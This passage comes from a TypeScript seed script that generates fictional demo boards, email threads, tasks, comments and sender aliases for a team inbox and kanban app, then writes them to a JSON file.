      board: 'mara',
      column: 0,
      owner: MARA,
      name: `${pick(['Call', 'Email', 'Pay', 'Review', 'Book'])} ${pick(['Nadia', 'the printer', 'the hotel', 'Quentin', 'Ravi'])} (${index})`,
      minutesAgo: 60 * (index + 6),
      read: chance(0.6),
    });
    continue;
  }
  const from = CORRESPONDENTS[index % CORRESPONDENTS.length];
  const subject = `${SUBJECTS[index % SUBJECTS.length]} #${1000 + index}`;
  // Gives 1, 2 or 3 messages, as the draw times 3 is rounded down before 1 is added.
  const messageCount = 1 + Math.floor(random() * 3);
  // Messages alternate between the correspondent and MARA, 20 minutes apart. The last one is at
  // most 40 minutes younger than the first, less than the hour between neighbouring cards, so the
  // newest messages stay in index order too.
  const messages = Array.from({ length: messageCount }, (_, m): MessageSpec => {
    const mine = m % 2 === 1;
    return {
      from: mine ? header(MARA) : from,
      to: [mine ? from.replace(/^.*<|>$/g, '') : MARA],
      subject: m === 0 ? subject : `Re: ${subject}`,
      minutesAgo: 60 * (index + 6) - m * 20,
      html: paragraph(pick(SENTENCES), pick(SENTENCES)) + signature(mine ? header(MARA) : from),
      attachments: chance(0.12) ? [pdf(`Document ${1000 + index}.pdf`, subject)] : [],
    };
  });
  // Groups pair indexes 12 and 13, 52 and 53, and 92 and 93; the second of a pair subtracts 1 to
  // reach the same alias, such as group-f12. None of these indexes is taken by a task, so each
  // pair is complete. Check this again before changing the 17 or the 40. The color and label picks
  // draw a second number only when their chance comes true.
  email({
    board: 'mara',
    column: 0,
    read: chance(0.65),
    color: chance(0.1) ? pick([1, 2, 3, 5]) : undefined,
    labels: chance(0.15) ? [pick([11, 12, 14])] : undefined,
    group:
      index % 40 === 12 ? [`group-f${index}`, 0] : index % 40 === 13 ? [`group-f${index - 1}`, 1] : undefined,
    messages,
  });
}

// Six archived cards aged 40 to 45 days. Steps of 5 through the 12 correspondents give each card a
// different sender.
for (let index = 0; index < 6; index += 1) {
  email({
    board: 'mara',
    column: 0,
    archived: true,
    messages: [
      {
        from: CORRESPONDENTS[(index * 5) % CORRESPONDENTS.length],
        to: [MARA],
        subject: `Archived newsletter ${index + 1}: spring catalogue`,
        minutesAgo: (40 + index) * 24 * 60,
        html: paragraph('Our spring catalogue is out.', pick(SENTENCES)),
      },
    ],
  });
}

// ---------------------------------------------------------------- Mara's other columns

email({
  board: 'mara',
  column: 1,
  labels: [14],
  due: 9 * 24 * 60,
  messages: [
    {
      from: CORRESPONDENTS[3],
      to: [MARA],
      subject: 'Fitting appointment',
      minutesAgo: 6 * 24 * 60,
      html:
        paragraph('Bonjour Mara, the second fitting is possible on the 21st at 10:00.') +
        signature(CORRESPONDENTS[3]),
    },
  ],
});
task({
  board: 'mara',
  column: 1,
  owner: MARA,
  name: 'Renew the studio insurance',
  minutesAgo: 8 * 24 * 60,
  due: -3 * 60,
});
// The only message is the board owner's own, giving a thread that is still waiting for an answer.
email({
  board: 'mara',
  column: 2,
  messages: [
    {
      from: header(MARA),
      to: ['samir@haddad-legal.test'],
      subject: 'Lease extension',
      minutesAgo: 10 * 24 * 60,
      html: paragraph('Hello Samir, any news from the landlord?') + signature(header(MARA)),
    },
  ],
});
// Column 3 ("Done") starts empty.

// ---------------------------------------------------------------- Teo's and Lina's boards

for (let index = 0; index < 10; index += 1) {
  // Steps of 3 through 12 entries come round after four, so the senders are those at 1, 4, 7 and
  // 10 in turn.
  const from = CORRESPONDENTS[(index * 3 + 1) % CORRESPONDENTS.length];
  // The column cycles through 0, 1 and 2, which leaves the last column of this board empty. The
  // unread condition matches the same remainder, so the unread emails are exactly those in the
  // first column.
  email({
    board: 'teo',
    column: index % 3,
    read: index % 3 !== 0,
    labels: index % 4 === 0 ? [21] : index === 3 ? [22] : undefined,
    messages: [
      {
        from,
        to: [TEO],
        subject: `${SUBJECTS[(index + 4) % SUBJECTS.length]} (${index + 1})`,
        minutesAgo: (index + 1) * 5 * 60,
        html: paragraph('Hi Teo,', pick(SENTENCES)) + signature(from),
      },
    ],
  });
}
task({
  board: 'teo',
  column: 1,
  owner: TEO,
  name: 'Interview Jonas — second round',
  minutesAgo: 12 * 60,
  due: 20 * 60,
});
for (let index = 0; index < 8; index += 1) {
  // Steps of 5 share no factor with 12, so the eight cards have eight different senders.
  const from = CORRESPONDENTS[(index * 5 + 2) % CORRESPONDENTS.length];
  // Columns 0 to 3 receive two emails each and the fifth stays empty. Odd indexes are unread,
  // which puts the unread emails in columns 1 and 3.
  email({
    board: 'lina',
    column: index % 4,
    read: index % 2 === 0,
    labels: index % 3 === 0 ? [31] : [32],
    messages: [
      {
        from,
        to: [LINA],
        subject: `${SUBJECTS[(index + 9) % SUBJECTS.length]} — ${index + 1}`,
        minutesAgo: (index + 2) * 7 * 60,
        html: paragraph('Hei Lina,', pick(SENTENCES)) + signature(from),
      },
    ],
  });
}
task({
  board: 'lina',
  column: 2,
  owner: LINA,
  name: 'Svar til Fiona om intervjuet',
  minutesAgo: 30 * 60,
  read: false,
});

// ---------------------------------------------------------------- Customer Support

const supportMail = (
  column: number,
  customer: string,
  subject: string,
  body: string,
  minutes: number,
  extra: Partial<EmailSpec> = {},
): string =>
  email({
    board: 'support',
    column,
    owner: MARA,
    messages: [
      {
        from: customer,
        to: [SUPPORT],
        subject,
        minutesAgo: minutes,
        html: paragraph('Hello support team,', body) + signature(customer),
      },
    ],
    ...extra,
  });

// The last argument is spread over the defaults in supportMail, so anything set here wins,
// including owner; passing messages would replace the generated one altogether.
supportMail(0, CORRESPONDENTS[4], 'Export to CSV fails', 'The export stops at 99% since yesterday.', 40, {
  read: false,
  labels: [41, 43],
  color: 0,
  assignees: [TEO],
  due: 3 * 60,
});
supportMail(0, CORRESPONDENTS[10], 'Can we get a dark mode?', 'Our night shift would love it.', 6 * 60, {
  labels: [44],
  read: false,
});
// Overrides the default owner, so both the thread and the card belong to TEO although the board is
// owned by MARA.
supportMail(
  0,
  CORRESPONDENTS[9],
  'Invoice address change',
  'Please use our new address from November.',
  9 * 60,
  {
    labels: [42],
    owner: TEO,
  },
);
// Written with email directly because supportMail builds a single message. The draft flag stores
// just a draft id; no draft text is part of the seed. The reply's From value is spelled out
// because SUPPORT is missing from NAMES.
email({
  board: 'support',
  column: 1,
  owner: MARA,
  read: true,
  labels: [45, 42],
  assignees: [LINA, TEO],
  draft: true,
  color: 3,
  due: 2 * 24 * 60,
  note: 'VIP customer: answer within 2 hours. Refund approved up to 500 EUR.',
  checklist: [
    ['Check the payment logs', true],
    ['Refund the double charge', false],
    ['Reply with the refund reference', false],
  ],
  comments: [
    [LINA, 'I drafted the reply, @Teo please review before it goes out.', 3 * 60, { '@Teo': TEO }],
    [TEO, 'Looks good. @Lina add the refund reference once it is through.', 2 * 60, { '@Lina': LINA }],
  ],
  messages: [
    {
      from: CORRESPONDENTS[0],
      to: [SUPPORT],
      subject: 'Charged twice for October',
      minutesAgo: 26 * 60,
      html:
        paragraph('Hello,', 'we were charged twice for October. Screenshot attached.') +
        signature(CORRESPONDENTS[0]),
      attachments: [png('charges.png')],
    },
    {
      from: `"Customer Support" <${SUPPORT}>`,
      to: ['nadia@lumen-freight.test'],
      subject: 'Re: Charged twice for October',
      minutesAgo: 25 * 60,
      html:
        paragraph('Hi Nadia, thanks for the screenshot. We are looking into it.') +
        paragraph('You can follow the case <a href="{{openLinkPrefix}}?boardId=201">on our board</a>.'),
    },
    {
      from: CORRESPONDENTS[0],
      to: [SUPPORT],
      cc: ['ravi@oduya-consulting.test'],
      subject: 'Re: Charged twice for October',
      minutesAgo: 4 * 60,
      html: paragraph('Any update? Our accountant Ravi is in copy.') + signature(CORRESPONDENTS[0]),
    },
  ],
});
// Fills columns 1 to 4 and leaves column 0 to the three cards above. Steps of 7 reach all 12
// correspondents before the last two cards repeat the first two.
for (let index = 0; index < 14; index += 1) {
  const customer = CORRESPONDENTS[(index * 7 + 3) % CORRESPONDENTS.length];
  // The assignee is taken one place further along the same list than the owner, so an assigned
  // card goes to someone other than its owner. Index 2, for example, is owned by LINA and assigned
  // to MARA.
  supportMail(
    1 + (index % 4),
    customer,
    `${pick(['Login problem', 'Slow dashboard', 'Missing report', 'Password reset', 'Webhook errors', 'API limits'])} (case ${3100 + index})`,
    pick(SENTENCES),
    (index + 3) * 11 * 60,
    {
      read: index % 3 !== 1,
      owner: [MARA, TEO, LINA][index % 3],
      assignees: index % 2 === 0 ? [[MARA, TEO, LINA][(index + 1) % 3]] : undefined,
      labels: index % 5 === 0 ? [41] : undefined,
    },
  );
}

// ---------------------------------------------------------------- Launch Planning

const launchTasks: [number, string, Partial<TaskSpec>][] = [
  [0, 'Newsletter teaser – “Ørsted” colourway', { labels: [51] }],
  [0, 'Idee: Rabattcode für Stammkunden', {}],
  [1, 'Landing page copy', { labels: [52], assignees: [LINA], due: 18 * 60 }],
  [1, 'Product photos: retouch 12 images', { assignees: [MARA], due: -5 * 60, labels: [53], color: 0 }],
  [
    2,
    'Pricing table review',
    {
      labels: [52],
      checklist: [
        ['EUR', true],
        ['NOK', true],
        ['JPY', false],
      ],
    },
  ],
  [3, 'Press kit sent', {}],
];
// The owner follows from the column: TEO for 0 and 3, MARA for 1, LINA for 2. Only tasks in column
// 1 get the comment, and since extra is spread last, a spec could replace any of these values.
for (const [column, name, extra] of launchTasks) {
  task({
    board: 'launch',
    column,
    owner: [TEO, MARA, LINA][column % 3],
    name,
    minutesAgo: (column + 1) * 13 * 60,
    comments:
      column === 1
        ? [[TEO, `@Mara @Lina this is due soon, shout if blocked.`, 5 * 60, { '@Mara': MARA, '@Lina': LINA }]]
        : undefined,
    ...extra,
  });
}
email({
  board: 'launch',
  column: 1,
  owner: TEO,
  read: false,
  labels: [51],
  draft: true,
  messages: [
    {
      from: CORRESPONDENTS[10],
      to: [TEO],
      cc: [MARA],
      subject: 'Interview request for the launch',
      minutesAgo: 10 * 60,
      html:
        paragraph('Hi Teo, Quill Press would like a short interview for the launch issue.') +
        paragraph(
          'Questions are in the attached document; <a href="https://quillpress.test/media-kit">our media kit</a>.',
        ) +
        signature(CORRESPONDENTS[10]),
      attachments: [
        text('questions.txt', 'text/plain', '1. What inspired the collection?\n2. Where is it made?\n'),
      ],
    },
  ],
});
// The forwarding message holds only its new text and the quotes marker. It has to stay directly
// after the message it forwards, because the quotation is taken from the one before it.
email({
  board: 'launch',
  column: 2,
  owner: MARA,
  messages: [
    {
      from: CORRESPONDENTS[11],
      to: [MARA],
      subject: 'Print run: final quote',
      minutesAgo: 30 * 60,
      html: paragraph('Final quote for 5 000 copies attached.') + signature(CORRESPONDENTS[11]),
      attachments: [pdf('Quote 5000 copies.pdf', 'Quote: 5 000 copies')],
    },
    {
      from: header(MARA),
      to: [TEO],
      subject: 'Fwd: Print run: final quote',
      minutesAgo: 29 * 60,
      html: paragraph('Teo, the final quote for the print run; can you check the paper weight?'),
      quotes: 'forward',
    },
  ],
});
// "Shipped" holds one task; nothing else.

// ---------------------------------------------------------------- the file

const seed = {
  members: [
    { UserId: 1, Name: NAMES[MARA], Email: MARA, Photo: 'mara.svg' },
    { UserId: 2, Name: NAMES[TEO], Email: TEO, Photo: 'teo.svg' },
    { UserId: 3, Name: NAMES[LINA], Email: LINA, Photo: 'lina.svg' },
  ],
  aliases: {
    [MARA]: {
      sendAs: [
        {
          sendAsEmail: MARA,
          displayName: NAMES[MARA],
          isPrimary: true,
          treatAsAlias: false,
          verificationStatus: 'accepted',
        },
        {
          sendAsEmail: 'm.okafor@orvo-demo.test',
          displayName: NAMES[MARA],
          treatAsAlias: true,
          verificationStatus: 'accepted',
        },
        {
          sendAsEmail: SUPPORT,
          displayName: 'Customer Support',
          treatAsAlias: true,
          verificationStatus: 'accepted',
        },
        {
          sendAsEmail: 'press@orvo-demo.test',
          displayName: 'Press',
          treatAsAlias: true,
          verificationStatus: 'pending',
        },
      ],
    },
    [TEO]: {
      sendAs: [
        {
          sendAsEmail: TEO,
          displayName: NAMES[TEO],
          isPrimary: true,
          treatAsAlias: false,
          verificationStatus: 'accepted',
        },
        {
          sendAsEmail: 'teo.brandt@orvo-demo.test',
          displayName: NAMES[TEO],
          treatAsAlias: true,
          verificationStatus: 'accepted',
        },
        {
          sendAsEmail: 'orders@orvo-demo.test',
          displayName: 'Orders',
          treatAsAlias: false,
          verificationStatus: 'accepted',
        },
      ],
    },
    [LINA]: {
      sendAs: [
        {
          sendAsEmail: LINA,
          displayName: NAMES[LINA],
          isPrimary: true,
          treatAsAlias: false,
          verificationStatus: 'accepted',
        },
      ],
    },
  },
  settings: {
    [MARA]: [{ BoardId: 202, MuteNotifications: '1' }],
    [TEO]: [
      { BoardId: 201, MuteNotifications: '1' },
      { BoardId: 202, MuteNotifications: '0' },
    ],
  },
  boards: Object.values(BOARDS),
  cards,
  threads,
  checklists,
  comments,
};

// Replaces the existing file in one synchronous write, and throws if the seed directory does not
// exist. The closing line break keeps the file ending in a newline.
writeFileSync(OUTPUT, `${JSON.stringify(seed, null, 2)}\n`);
// The invoice card is the first email created and nothing draws a random number before it, so its
// printed id stays the same when cards are added further down.
console.log(
  `Wrote ${cards.length} cards and ${threads.length} threads to ${OUTPUT} (invoice card ${invoiceId}).`,
);
